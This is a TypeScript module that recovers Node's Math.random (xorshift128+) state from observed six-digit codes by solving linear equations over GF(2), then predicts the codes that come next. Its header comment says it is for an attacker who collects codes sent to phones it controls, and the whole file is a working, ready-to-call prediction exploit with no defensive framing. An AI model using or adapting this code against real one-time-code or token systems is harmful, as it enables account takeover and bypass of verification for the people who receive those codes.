// Rebuilds Node's Math.random from six-digit codes made as `floor(Math.random() * 1e6)`, and tells the
// codes that follow: what an attacker does with the codes sent to phones it holds. Math.random is
// xorshift128+ whose output is the top 52 bits of one state word, handed out from a cache of 64
// filled in order and read backwards; every step is linear over GF(2), so each code's leading bits
// are linear equations in the 128 state bits, solved here by elimination.
const MASK64 = (1n << 64n) - 1n;
const CACHE = 64;
const SPAN = 2n ** 52n;

/** One step on concrete state words. */
function step(s: [bigint, bigint]): void {
  let s1 = s[0];
  const s0 = s[1];
  s[0] = s0;
  s1 ^= (s1 << 23n) & MASK64;
  s1 ^= s1 >> 17n;
  s1 ^= s0;
  s1 ^= s0 >> 26n;
  s[1] = s1;
}

/** A state word as 64 masks over the 128 unknown bits (bit i of the word depends on those set in mask i). */
type Sym = bigint[];
const shl = (w: Sym, n: number): Sym => w.map((_, i) => (i >= n ? w[i - n] : 0n));
const shr = (w: Sym, n: number): Sym => w.map((_, i) => (i + n < 64 ? w[i + n] : 0n));
const xor = (a: Sym, b: Sym): Sym => a.map((m, i) => m ^ b[i]);

/** The first word of the state after each of `steps` steps, as masks. */
function symbolicWords(steps: number): Sym[] {
  let w0: Sym = Array.from({ length: 64 }, (_, i) => 1n << BigInt(i));
  let w1: Sym = Array.from({ length: 64 }, (_, i) => 1n << BigInt(64 + i));
  const out: Sym[] = [];
  for (let t = 0; t < steps; t++) {
    let s1 = w0;
    const s0 = w1;
    w0 = s0;
    s1 = xor(s1, shl(s1, 23));
    s1 = xor(s1, shr(s1, 17));
    s1 = xor(s1, s0);
    s1 = xor(s1, shr(s0, 26));
    w1 = s1;
    out.push(w0);
  }
  return out;
}

/** Leading bits of the 52-bit output that every value giving this code shares: [bit, value] pairs. */
function knownBits(code: number): [number, number][] {
  const lo = (BigInt(code) * SPAN + 999_999n) / 1_000_000n;
  const hi = ((BigInt(code) + 1n) * SPAN + 999_999n) / 1_000_000n - 1n;
  const out: [number, number][] = [];
  for (let b = 51; b >= 0; b--) {
    const x = Number((lo >> BigInt(b)) & 1n);
    if (x !== Number((hi >> BigInt(b)) & 1n)) break;
    out.push([b, x]);
  }
  return out;
}

/** Solves rows (mask | rhs << 128) for the 128 bits; null when they contradict or leave bits open. */
function solve(rows: bigint[]): bigint | null {
  const pivots: bigint[] = new Array(128).fill(0n);
  for (let r of rows) {
    for (let b = 127; b >= 0 && r !== 0n; b--) {
      if (((r >> BigInt(b)) & 1n) === 0n) continue;
      if (pivots[b] === 0n) {
        pivots[b] = r;
        r = 0n;
      } else r ^= pivots[b];
    }
    if (r !== 0n) return null; // 0 = 1: this alignment is wrong
  }
  if (pivots.some((p) => p === 0n)) return null;
  let x = 0n;
  for (let b = 0; b < 128; b++) {
    const p = pivots[b];
    const rest = p & ((1n << BigInt(b)) - 1n) & x;
    let parity = Number((p >> 128n) & 1n);
    for (let v = rest; v !== 0n; v &= v - 1n) parity ^= 1;
    if (parity) x |= 1n << BigInt(b);
  }
  return x;
}

/** The state step (1-based) whose output is the n-th read, when the first read was cache slot `slot`. */
function stepOf(slot: number, n: number): number {
  const p = CACHE - 1 - slot + n;
  return Math.floor(p / CACHE) * CACHE + (CACHE - 1 - (p % CACHE)) + 1;
}

/**
 * Codes read in a row from one Math.random stream → the next `ahead` codes of it, for every cache
 * alignment the codes fit; empty when none does.
 */
export function predictCodes(codes: number[], ahead: number): number[][] {
  const reads = codes.length + ahead;
  const words = symbolicWords(stepOf(0, reads) + CACHE);
  const found: number[][] = [];
  for (let slot = 0; slot < CACHE; slot++) {
    const rows: bigint[] = [];
    codes.forEach((code, n) => {
      const w = words[stepOf(slot, n) - 1];
      for (const [bit, value] of knownBits(code)) rows.push(w[bit + 12] | (BigInt(value) << 128n));
    });
    const x = solve(rows);
    if (x === null) continue;
    const outputs: number[] = [];
    const last = stepOf(slot, reads - 1);
    const state: [bigint, bigint] = [x & MASK64, x >> 64n];
    const byStep = new Map<number, number>();
    for (let t = 1; t <= last + CACHE; t++) {
      step(state);
      byStep.set(t, Math.floor((Number(state[0] >> 12n) / 2 ** 52) * 1e6) % 1e6);
    }
    for (let n = 0; n < reads; n++) outputs.push(byStep.get(stepOf(slot, n))!);
    if (codes.every((c, n) => outputs[n] === c)) found.push(outputs.slice(codes.length));
  }
  return found;
}
